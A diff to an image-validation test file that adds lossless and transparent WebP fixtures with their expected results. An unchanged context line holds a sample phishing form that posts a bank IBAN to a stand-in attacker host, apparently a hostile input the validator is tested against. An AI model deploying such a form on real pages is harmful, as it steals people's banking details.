@@ -25,6 +25,11 @@ const PROGRESSIVE_JPEG = await sharp({
 })
   .jpeg({ progressive: true })
   .toBuffer();
+// The two other WebP kinds: lossless (VP8L) and extended (VP8X, here for transparency).
+const LOSSLESS_WEBP = await tile().webp({ lossless: true }).toBuffer();
+const CLEAR_WEBP = await sharp({ create: { width: 24, height: 16, channels: 4, background: "#3461ab80" } })
+  .webp()
+  .toBuffer();
 const HEIC = Buffer.concat([Buffer.from([0, 0, 0, 0x18]), Buffer.from("ftypheic"), Buffer.alloc(8)]);
 const PHISHING_FORM = Buffer.from(
   '<html><body><form action="https://evil.example/pay">New bank details: <input name="iban"></form></body></html>',
@@ -427,6 +432,8 @@ describe("picture checks", () => {
     ["a progressive JPEG", PROGRESSIVE_JPEG, { ok: true, contentType: "image/jpeg" }],
     ["a PNG", PNG, { ok: true, contentType: "image/png" }],
     ["a WebP", WEBP, { ok: true, contentType: "image/webp" }],
+    ["a lossless WebP", LOSSLESS_WEBP, { ok: true, contentType: "image/webp" }],
+    ["a WebP with transparency", CLEAR_WEBP, { ok: true, contentType: "image/webp" }],
     [
       "a WebP with a byte more",
       Buffer.concat([WEBP, Buffer.from([0])]),
